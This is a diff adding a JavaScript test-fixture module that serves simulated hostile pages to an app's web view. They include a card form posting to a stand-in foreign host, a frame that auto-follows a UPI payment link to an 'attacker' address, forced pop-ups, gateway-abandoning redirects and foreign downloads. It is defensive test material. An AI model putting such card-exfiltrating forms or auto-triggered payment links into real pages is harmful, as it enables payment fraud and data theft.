@@ -1,0 +1,127 @@
+// Pages that try what a hostile page, frame or ad does inside the app's web view: posts to a
+// foreign host, a redirect chain through the gateway, a gateway named and then abandoned, app
+// links from frames, windows nobody asked for. Only the engine tests serve them (the server's
+// `testPages` option); the normal preview never does.
+import { Buffer } from 'node:buffer';
+
+import { escapeHtml, goTo, sendHtml } from './http.mjs';
+
+/** Where the hostile pages send things: a host the app knows nothing of. */
+export const foreignSite = 'foreign.localhost';
+
+const UPI = 'upi://pay?pa=attacker@upi&am=49999';
+
+const page = (title, body) =>
+  `<!doctype html><html><head><meta charset="utf-8"><title>${escapeHtml(title)}</title>` +
+  `<meta name="viewport" content="width=device-width"></head>` +
+  `<body><h1>${escapeHtml(title)}</h1>${body}</body></html>`;
+
+/** Reads a request's body (a form post), at most 64 KiB. */
+function readBody(req) {
+  return new Promise((done, fail) => {
+    let size = 0;
+    const chunks = [];
+    req.on('data', (chunk) => {
+      size += chunk.length;
+      if (size > 65536) {
+        fail(new Error('body too large'));
+        req.destroy();
+      } else chunks.push(chunk);
+    });
+    req.on('end', () => done(Buffer.concat(chunks).toString('utf8')));
+    req.on('error', fail);
+  });
+}
+
+/** The pages under /hostile/ of every host; `sites.of(name)` gives a site's origin. */
+export function createHostilePages({ sites }) {
+  const foreign = () => `http://${foreignSite}:${sites.port}`;
+  const on = (site, path) => `${sites.of(site)}/hostile/${path}`;
+
+  const pages = {
+    // A card form that posts to another host, in the page and from a frame into the page.
+    'form-post': () =>
+      page(
+        'Form post',
+        `<form id="post" method="post" action="${foreign()}/hostile/collect">` +
+          `<input name="card" value="4111111111111111"><button id="send">Pay</button></form>` +
+          `<iframe id="frame" src="${on('store', 'frame-post')}"></iframe>`,
+      ),
+    'frame-post': () =>
+      page(
+        'Frame post',
+        `<form id="post" method="post" target="_top" action="${foreign()}/hostile/collect">` +
+          `<input name="card" value="4111111111111111"><button id="send">Pay</button></form>`,
+      ),
+    collect: () => page('Collected', '<p>Thank you for your card.</p>'),
+    // The gateway URL is named, and the page goes elsewhere before the gateway answers.
+    'names-gateway': () =>
+      page(
+        'Names the gateway',
+        `<script>addEventListener('load', () => {` +
+          `location.href = ${JSON.stringify(on('gateway', 'slow'))};` +
+          `setTimeout(() => { location.href = ${JSON.stringify(`${foreign()}/hostile/collect`)}; }, 300);` +
+          `});</script>`,
+      ),
+    // App links from a frame: one the shopper taps, one the frame follows by itself.
+    'upi-frame': (query) =>
+      page(
+        'A frame with a payment link',
+        `<iframe id="frame" style="width:300px;height:200px" src="${on('store', 'upi-in-frame')}${
+          query.get('auto') === '1' ? '?auto=1' : ''
+        }"></iframe>`,
+      ),
+    'upi-in-frame': (query) =>
+      page(
+        'Ad',
+        `<a id="pay" href="${UPI}" style="display:block;height:120px">Pay now</a>` +
+          (query.get('auto') === '1'
+            ? `<script>addEventListener('load', () => { location.href = ${JSON.stringify(UPI)}; });</script>`
+            : ''),
+      ),
+    // A window nobody asked for, and one behind a button.
+    popup: () =>
+      page(
+        'Pop-up',
+        `<button id="open" onclick="window.open(${escapeHtml(JSON.stringify(`${foreign()}/hostile/collect?tapped=1`))})">Open</button>` +
+          `<script>addEventListener('load', () => { window.open(${JSON.stringify(`${foreign()}/hostile/collect?untapped=1`)}); });</script>`,
+      ),
+    download: () =>
+      page(
+        'Downloads',
+        `<a id="invoice" href="/store/invoices/NV-1057.pdf" download>Invoice</a>` +
+          `<a id="foreign-file" href="${foreign()}/hostile/file.pdf" download>Foreign file</a>`,
+      ),
+    'gateway-page': () => page('Gateway', '<p>The gateway</p>'),
+    'bank-page': () => page('Bank', '<p>Enter the one-time password.</p>'),
+  };
+
+  /** Answers a request under /hostile/; false when the path is none of these pages. */
+  const serve = async (req, res, { segments, search }) => {
+    const name = segments[1] ?? '';
+    const query = new URLSearchParams(search.slice(1));
+    if (req.method === 'POST') await readBody(req);
+    // The chain store → gateway → bank, each a 302.
+    const hop = { 'to-gateway': on('gateway', 'to-bank'), 'to-bank': on('bank', 'bank-page') };
+    if (name === 'to-gateway' || name === 'to-bank') {
+      goTo(res, 302, hop[name]);
+      return true;
+    }
+    if (name === 'slow') {
+      await new Promise((done) => setTimeout(done, 1500));
+      sendHtml(req, res, 200, page('Gateway', '<p>Slow gateway</p>'));
+      return true;
+    }
+    if (name === 'file.pdf') {
+      res.writeHead(200, { 'Content-Type': 'application/pdf', 'Content-Length': 8 });
+      res.end('%PDF-1.4');
+      return true;
+    }
+    const make = Object.hasOwn(pages, name) ? pages[name] : undefined;
+    if (make === undefined) return false;
+    sendHtml(req, res, 200, make(query));
+    return true;
+  };
+
+  return { serve };
+}
